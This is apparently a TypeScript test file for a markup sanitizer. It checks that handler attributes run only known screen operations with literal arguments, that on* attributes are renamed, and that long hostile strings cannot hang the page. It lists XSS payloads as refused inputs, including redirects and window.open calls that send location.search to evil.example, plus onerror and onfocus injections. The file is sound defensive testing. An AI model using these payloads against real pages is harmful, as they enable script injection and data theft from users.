import { describe, expect, test } from "vitest";
import { type Handler, readHandler } from "../../src/frame/handlers.ts";
import { disarmed } from "../../src/frame/place.ts";

// What a handler attribute of placed markup may be: calls of the screen's operations with literal
// arguments, as the backend writes them. Everything else is refused (the browser tests show that it
// runs nothing and is reported).

const known = (name: string) => ["fetch_details", "fetch_news_details", "gender", "yes"].includes(name);
const read = (text: string) => readHandler(text, known);
const runs = (calls: Handler["calls"], cancels = false): Handler => ({ calls, cancels });

describe("a handler attribute of placed markup", () => {
  test.each<[string, Handler]>([
    ["fetch_details(12)", runs([["fetch_details", ["12"]]])],
    ["fetch_details('12')", runs([["fetch_details", ["12"]]])],
    [`fetch_details("7%41")`, runs([["fetch_details", ["7%41"]]])],
    ["  gender( 'male' ) ; ", runs([["gender", ["male"]]])],
    ["fetch_news_details('3'); return false", runs([["fetch_news_details", ["3"]]], true)],
    ["fetch_news_details('3');return false;", runs([["fetch_news_details", ["3"]]], true)],
    ["return false", runs([], true)],
    ["", runs([])],
    [
      "yes(215); fetch_details(-1.50)",
      runs([
        ["yes", ["215"]],
        ["fetch_details", ["-1.5"]],
      ]),
    ],
    ["yes(0, 'a, b', \"c'd\")", runs([["yes", ["0", "a, b", "c'd"]]])],
    [String.raw`yes('it\'s', 'a\\b')`, runs([["yes", ["it's", "a\\b"]]])],
    ["fetch_details(012)", runs([["fetch_details", ["12"]]])],
  ])("%j runs what it calls", (text, handler) => {
    expect(read(text)).toEqual(handler);
  });

  test.each([
    // what hostile markup writes
    "alert(1)",
    "location='https://evil.example/?'+location.search",
    "window.open('https://evil.example/'+location.search)",
    "fetch_details=function(){}",
    "fetch_details(location.search)",
    "fetch_details(12)+alert(1)",
    "fetch_details(12);alert(1)",
    "fetch_details(12)\nalert(1)",
    "fetch_details(12) alert(1)",
    "fetch_details`12`",
    "fetch_details(`12`)",
    "fetch_details(12)()",
    "window.fetch_details(12)",
    "this.fetch_details(12)",
    "(fetch_details)(12)",
    "fetch_details(this.value)",
    "fetch_details(12); return false; alert(1)",
    "return false; fetch_details(12)",
    "return true",
    "fetch_details('12",
    "fetch_details('12'",
    "fetch_details('a\nb')",
    "fetch_details(12,)",
    "fetch_details(,12)",
    "fetch_details(1e3)",
    "fetch_details(0x10)",
    "fetch_details(true)",
    "javascript:fetch_details(12)",
    // a call of something that is not an operation of the screen
    "history.back();return false",
    "open_window(12)",
    "toString()",
    "constructor('alert(1)')()",
  ])("%j runs nothing", (text) => {
    expect(read(text)).toBeUndefined();
  });
});

describe("the door's renaming of handler attributes, before any parser sees them", () => {
  test.each([
    [
      `<button onclick="fetch_details(12)">x</button>`,
      `<button data-on-click="fetch_details(12)">x</button>`,
    ],
    [`<img src=x ONERROR=alert(1)>`, `<img src=x data-on-ERROR=alert(1)>`],
    [`<img/src="x"/onerror=alert(1)>`, `<img/src="x"/data-on-error=alert(1)>`],
    [
      `<a title='onclick=x' href="?onload=1">onclick=x</a>`,
      `<a title='onclick=x' href="?onload=1">onclick=x</a>`,
    ],
    [`<a title="a>b" onclick="f('>')">`, `<a title="a>b" data-on-click="f('>')">`],
    [`<svg><animate onbegin="x"/></svg>`, `<svg><animate data-on-begin="x"/></svg>`],
    [`<input autofocus onfocus=x data-x="1">`, `<input autofocus data-on-focus=x data-x="1">`],
    [`<p>a < b onclick</p>`, `<p>a < b onclick</p>`],
  ])("%s", (markup, renamed) => {
    expect(disarmed(markup)).toBe(renamed);
  });

  // a hang, not a speed: read with quadratic steps, these take a minute; in one pass, milliseconds
  test("hostile text cannot hold the page", () => {
    const started = performance.now();
    for (const text of [`<a${" ".repeat(200000)}`, `<a ${"x=".repeat(100000)}`, `<a ${"/".repeat(200000)}b`])
      disarmed(text);
    readHandler(`a(${" ".repeat(200000)}x`, known);
    readHandler(`${"a(1);".repeat(50000)}x`, known);
    readHandler(`a(${"1,".repeat(100000)}`, known);
    expect(performance.now() - started).toBeLessThan(2000);
  });
});
